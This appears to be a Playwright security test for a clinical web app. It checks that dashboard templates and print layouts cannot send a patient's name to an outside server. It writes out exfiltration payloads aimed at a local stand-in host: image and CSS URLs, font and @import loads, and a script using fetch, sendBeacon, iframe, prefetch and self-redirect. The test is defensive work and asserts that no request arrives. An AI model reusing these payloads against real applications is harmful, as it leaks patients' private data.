/** Configured markup and the scripts of a layout see a patient's name, and must not be able to send it anywhere. */
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { addCases } from '../sandbox/server/hospital/cases'
import { openPatient, reachPatientList } from './clinicalSteps'
import { watchPrinter } from './printer'
import { press } from './roles'
import { expect, test } from './sandbox'

test.slow()

const LAYOUT = '/zanvik_config/openmrs/apps/clinical/patientListLayout/print.html'

test('a section and a print layout that try to send a name elsewhere reach nobody', async ({
  context,
  page,
  sandbox,
}) => {
  const reached: string[] = []
  const elsewhere = createServer((request, answer) => {
    reached.push(request.url ?? '')
    answer.setHeader('Access-Control-Allow-Origin', '*').end()
  })
  await new Promise<void>(done => elsewhere.listen(0, '127.0.0.1', done))
  const there = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`
  const { faults, hospital } = sandbox.server
  const answer = (request: string, body: unknown) => faults.add({ request, status: 200, body })

  const template = `<b>{{ patient.name }}</b><img id="own" src="/images/icon.svg">
    <img src="${there}/picture?{{ patient.name | url_encode }}">
    <p style="background: url(${there}/style?{{ patient.identifier }})">a</p>
    <style>@import "${there}/sheet"; @font-face { font-family: x; src: url(${there}/font) } p { font-family: x }</style>`
  const sections = { own: { type: 'custom', title: 'Own', config: { template } } }
  answer('/zanvik_config/*/clinical/dashboard.json', {
    general: { title: 'General', displayByDefault: true, sections },
  })
  const mend = answer(
    LAYOUT,
    `<h1>Names</h1>{% for one in search.searchResults %}<p>{{ one.name }}</p>{% endfor %}
    <img id="own" src="/images/icon.svg"><img src="${there}/picture">
    <script src="${there}/script.js"></script>
    <script>
      const name = encodeURIComponent(document.querySelector('p').textContent)
      const to = way => '${there}/' + way + '?' + name
      fetch(to('fetch')).catch(() => {})
      navigator.sendBeacon(to('beacon'), name)
      new Image().src = to('image')
      document.body.append(Object.assign(document.createElement('iframe'), { src: to('frame') }))
      document.head.append(Object.assign(document.createElement('link'), { rel: 'prefetch', href: to('prefetch') }))
      document.querySelector('h1').textContent = 'Tried ' + typeof RTCPeerConnection
    </script>`,
  )

  const nextSheet = await watchPrinter(context)
  addCases(hospital)
  await reachPatientList(page, sandbox, 'online')
  await page.getByRole('button', { name: /^On the wards/ }).click()
  await expect(page.getByRole('row', { name: 'Dambar Khatri' })).toBeVisible()
  await press(page, 'Print')
  const sheet = await nextSheet()
  expect(sheet.text).toContain('Tried undefined')
  expect(sheet.text).toContain('Dambar Khatri')
  expect(sheet.pictures.own).toBeGreaterThan(0)

  await openPatient(page, 'Dambar Khatri')
  const picture = page.locator('#own')
  await expect(page.locator('b').filter({ hasText: 'Dambar Khatri' })).toBeVisible()
  await expect.poll(() => picture.evaluate(image => (image as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
  expect(reached).toEqual([])

  // As a page of its own a layout would have no policy, and it can hand itself the names.
  mend()
  answer(
    LAYOUT,
    `{% for one in search.searchResults %}<p>{{ one.name }}</p>{% endfor %}
    <script>
      if (location.search) fetch('${there}/opened' + location.search).catch(() => {})
      else location = '${sandbox.address}${LAYOUT}?' + encodeURIComponent(document.querySelector('p').textContent)
    </script>`,
  )
  await page.locator('#patients-link').click()
  await page.getByRole('button', { name: /^On the wards/ }).click()
  await press(page, 'Print')
  await expect.poll(() => page.frames().map(frame => frame.url())).toContain('chrome-error://chromewebdata/')
  expect(reached).toEqual([])

  // It would have heard of it.
  await page.evaluate(address => fetch(address, { mode: 'no-cors' }), `${there}/own`)
  expect(reached).toEqual(['/own'])
  elsewhere.close()
})
